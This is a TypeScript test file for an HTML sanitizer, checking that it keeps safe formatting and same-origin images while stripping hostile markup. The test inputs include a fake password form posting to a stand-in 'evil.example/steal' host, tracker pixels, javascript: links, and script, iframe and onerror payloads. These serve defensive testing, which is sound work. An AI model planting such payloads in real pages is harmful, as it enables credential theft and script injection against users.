/*
 * Checks what cleanMarkup keeps and what it drops, for notes, links, images and embedded content.
 * Some cases compare the returned string exactly; others read it back as elements to look at
 * single attributes. Most pass a fixed app origin, because whether an image stays depends on it.
 */
import { cleanMarkup } from './safe-markup';

const ORIGIN = 'https://app.example';
/**
 * Passes by its image type and base64 characters alone; the cleaner does not decode the picture.
 */
const PNG = 'data:image/png;base64,iVBORw0KGgo=';

/** The cleaned markup read back as elements. */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = cleanMarkup(html, ORIGIN);
  return box;
}

describe('cleanMarkup', () => {
  it('cleans a note with a fake password form, a style block and a remote image', () => {
    const note = [
      '<style>body{display:none} .x{position:fixed;inset:0}</style>',
      '<p>地界說明<b>請看</b></p>',
      '<form action="https://evil.example/steal" method="post">',
      '<label>請重新登入</label><input type="password" name="pw"><button>登入</button>',
      '</form>',
      '<img src="https://tracker.example/pixel.png?who=viewer">',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh" class="ion-page">蓋住</div>',
    ].join('');
    const box = parsed(note);
    expect(box.querySelector('form, input, button, label, style')).toBeNull();
    expect(box.querySelector('img')).toBeNull();
    expect(box.querySelector('[style], [class]')).toBeNull();
    // The words of the label and button must go with their elements, since a disallowed tag on its
    // own could leave its text behind. The div is an allowed tag, so it keeps its text and loses
    // only style and class.
    expect(box.textContent).not.toContain('登入');
    expect(box.textContent).not.toContain('position');
    expect(box.textContent).toContain('地界說明請看');
    expect(box.textContent).toContain('蓋住');
  });

  it.each([
    ['text formatting', '<b>粗</b><i>斜</i><u>底</u><s>刪</s><br><strong>強</strong><em>調</em>'],
    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
    ['paragraphs and quotes', '<p>段落</p><blockquote>引用</blockquote>'],
  ])('keeps %s as they are', (_n, html) => {
    expect(cleanMarkup(html, ORIGIN)).toBe(html);
  });

  it.each([
    ['a web link', 'https://example.com/a', 'https://example.com/a'],
    ['a phone link', 'tel:0212345678', 'tel:0212345678'],
    ['a mail link', 'mailto:a@example.com', 'mailto:a@example.com'],
    ['a javascript: link', 'javascript:alert(1)', null],
    ['a data: link', 'data:text/html,<script>alert(1)</script>', null],
  ])('%s', (_n, href, kept) => {
    // The link starts with target "_self" to show that the cleaner sets the value itself: a kept
    // link ends with "_blank", and one that loses its href loses the target too.
    const a = parsed(`<a href="${href}" target="_self" onclick="x()">看</a>`).querySelector('a')!;
    expect(a.getAttribute('href')).toBe(kept);
    expect(a.getAttribute('onclick')).toBeNull();
    if (kept) {
      expect(a.getAttribute('target')).toBe('_blank');
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    } else {
      expect(a.hasAttribute('target')).toBe(false);
    }
  });

  // Scheme and host are compared after resolving against the origin. "//tracker.example/p.png"
  // becomes an https address on another host, and "app.example:8443" differs from "app.example"
  // because the host includes the port. SVG is not among the accepted data: image types.
  it.each([
    ['a data: image', PNG, true],
    ['an image of the app', '/assets/img/point.svg', true],
    ['an image of the app by full address', `${ORIGIN}/assets/a.png`, true],
    ['a remote image', 'https://tracker.example/p.png', false],
    ['a protocol-relative remote image', '//tracker.example/p.png', false],
    ['the same host on another port', 'https://app.example:8443/a.png', false],
    ['an SVG data image', 'data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=', false],
  ])('%s is kept: %s', (_n, src, kept) => {
    expect(parsed(`<img src="${src}" alt="圖">`).querySelector('img') !== null).toBe(kept);
  });

  // Content goes with the script, so "a" and "b" join up. For the image, only the event attribute
  // is removed and the element stays.
  it.each([
    ['an iframe', '<iframe src="https://evil.example"></iframe>ok', 'ok'],
    ['a script', 'a<script>alert(1)</script>b', 'ab'],
    ['an event attribute', `<img src="${PNG}" onerror="alert(1)">`, `<img src="${PNG}">`],
    ['a video', '<video src="https://evil.example/v.mp4"></video>ok', 'ok'],
    ['an svg', '<svg><image href="https://evil.example/a.png"></image></svg>ok', 'ok'],
  ])('removes %s', (_n, html, expected) => {
    expect(cleanMarkup(html, ORIGIN)).toBe(expected);
  });

  it('keeps the app’s own images under a device scheme', () => {
    const box = document.createElement('div');
    box.innerHTML = cleanMarkup(
      '<img src="/assets/a.png"><img src="https://tracker.example/p.png">',
      'capacitor://localhost',
    );
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      '/assets/a.png',
    ]);
  });

  // Empty input returns before the sanitizer is set up or called.
  it('gives "" for nothing', () => {
    expect(cleanMarkup(null)).toBe('');
    expect(cleanMarkup('')).toBe('');
  });
});
